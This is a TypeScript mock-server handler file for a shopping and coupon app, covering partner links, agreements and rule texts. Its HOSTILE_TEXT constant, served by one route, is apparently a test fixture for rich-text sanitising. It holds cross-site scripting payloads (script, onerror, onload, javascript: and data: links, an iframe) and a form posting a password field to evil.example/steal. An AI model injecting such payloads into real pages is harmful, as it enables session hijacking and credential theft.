// The link dispatcher's partner roads, the shop-code write-off, the
// agreements and the rule texts of the rich-text page.
//
// Partner-coupon links by id: "1" gives an activity address, "2" asks for
// Taobao authorisation, "3" for Pinduoduo authorisation, "4" gives an empty
// address. Partner activity links by the `type` of their params:
// "myxq_recharge" and "didi" give a web link, "duomai" a message,
// "sandbox_toast" a toast action; any other partner is refused.
import { bizError, defineHandlers, ok, text } from '../protocol'
import { TENANT_PMID } from '../data/tenant'

const PARTNER_SITE = 'https://activity.partner.example'

const AGREEMENTS: Record<string, { title: string; content: string }> = {
  user: {
    title: '用户协议',
    content:
      '<h3>用户协议</h3><p>欢迎使用本平台。注册或使用本平台服务，即表示您已阅读并同意本协议。</p>' +
      '<p>一、账号：您应妥善保管账号和密码，因保管不善造成的损失由您自行承担。</p>' +
      '<p>二、服务：平台有权根据运营情况调整服务内容，并通过公告告知。</p>',
  },
  privacy: {
    title: '隐私政策',
    content:
      '<h3>隐私政策</h3><p>我们只收集提供服务所必需的信息，例如手机号码和收货地址。</p>' +
      '<p>未经您的同意，我们不会向第三方提供您的个人信息，法律法规另有规定的除外。</p>',
  },
}

/** Rule text with the markup an operator's editor produces, and one outside link. */
const AGENT_TEXT =
  '<h3>代理宣传说明</h3><p style="color:#ed6a0c">成为代理，分享即可获得收益。</p>' +
  '<ol><li>邀请好友注册并下单；</li><li>好友确认收货后，收益计入您的账户。</li></ol>' +
  '<p><img src="/uploads/image/20240601/common-sign_bg.png" alt="" style="width:100%"></p>' +
  '<p>详细规则请查看 <a href="https://partner.example/agent-rules" class="rule-link">代理规则官网</a>。</p>'

/** What an operator's text could hold if someone pasted a hostile page into the editor. */
export const HOSTILE_TEXT =
  '<h3>代理规则说明</h3><p>以下为规则正文。</p>' +
  '<script>window.__richTextRan = "script"</script>' +
  '<img src="x-missing.png" onerror="window.__richTextRan = \'img onerror\'">' +
  '<svg onload="window.__richTextRan = \'svg onload\'"><circle r="4"></circle></svg>' +
  '<p><a id="js-link" href="javascript:window.__richTextRan=\'javascript link\'">点此领取</a></p>' +
  '<p><a id="data-link" href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">查看详情</a></p>' +
  '<div id="styled" style="background:url(/uploads/image/tracker.png);color:#333">样式正文</div>' +
  '<style>body{display:none}</style>' +
  '<iframe src="javascript:parent.__richTextRan=\'iframe\'"></iframe>' +
  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>' +
  '<p>规则结束。</p>'

export default defineHandlers({
  posGetH5Param: {
    handle: ({ params, user }) =>
      ok({
        pmid: TENANT_PMID,
        encry: text(params, 'encry_type') || '0',
        uid: user ? String(user.uid) : '',
        ...(Number(params.no_st) === 1 ? { no_st: 'sandbox-no-st' } : {}),
        ...(Number(params.mb_st) === 1 ? { mb_st: user ? user.mobile : '' } : {}),
      }),
  },

  postTk_getActivityLink: {
    handle: ({ params }) => {
      switch (text(params, 'id')) {
        case '1':
          return ok({ url: `${PARTNER_SITE}/coupon/1` })
        case '2':
          return bizError('TBK10007', '请先完成淘宝授权')
        case '3':
          return bizError('TBK30007', '请先完成拼多多授权')
        case '4':
          return ok({ url: '' })
        default:
          return bizError('TBK10001', '活动不存在或已结束')
      }
    },
  },

  postTk_getTBAuthUrl: {
    handle: () => ok('https://oauth.taobao.example/authorize?client_id=sandbox&view=wap'),
  },

  postTk_getActivityisOuth: {
    handle: () =>
      ok({ is_oauth: 0, oauthurl: 'https://oauth.pinduoduo.example/authorize?client_id=sandbox' }),
  },

  postTk_mpThirdActivityLink: {
    handle: ({ params }) => {
      switch (text(params, 'type')) {
        case 'myxq_recharge':
          return ok({ type: 1, url: `${PARTNER_SITE}/recharge`, params: {} })
        case 'didi':
          return ok({ type: 2, url: `${PARTNER_SITE}/ride`, params: {} })
        case 'duomai':
          return ok({ url: '该活动仅限新用户参与', params: {} })
        case 'sandbox_toast':
          return ok({ type: 6, url: 'toast', params: { msg: '活动已结束，感谢参与' } })
        default:
          return bizError('TBK20001', '暂不支持该活动')
      }
    },
  },

  getCo_Agreement: {
    handle: ({ params }) => ok(AGREEMENTS[text(params, 'agreement')] ?? AGREEMENTS.user),
  },

  getMer_agreement: {
    handle: () => ok({ agreement: '<p>商家入驻须提供真实有效的营业执照和经营资质。</p>' }),
  },

  getHe_index: {
    handle: () => ok({ agent_propaganda: AGENT_TEXT }),
  },

  getHe_regionalAgency: {
    handle: () =>
      ok({
        protocol_regional_agency_title: '',
        protocol_regional_agency_content: '<p>区域代理须遵守平台规则。</p>',
      }),
  },

  getHe_agencyIndex: {
    handle: () => ok({ agent_propaganda: HOSTILE_TEXT }),
  },

  getTK_freeActivity: {
    handle: () =>
      ok({
        activity: {
          title: '新人首单0元购',
          intro: '新用户首单免费，下单后返还实付金额',
          type: 1,
          rule: '<p>每位用户每天可参与一次免单活动。</p>',
        },
      }),
  },

  getSh_couponsRule: {
    handle: () => ok({ coupons_rule: '<p>优惠券仅限在有效期内使用，每笔订单限用一张。</p>' }),
  },

  getLa_index: {
    handle: () => ok({ info: { rules_text: '<p>活动期间邀请好友注册，即可获得排名奖励。</p>' } }),
  },

  getOt_agreement: {
    handle: () => ok({ agreement: '<p>本地生活商家入驻须遵守平台经营规范。</p>' }),
  },
})
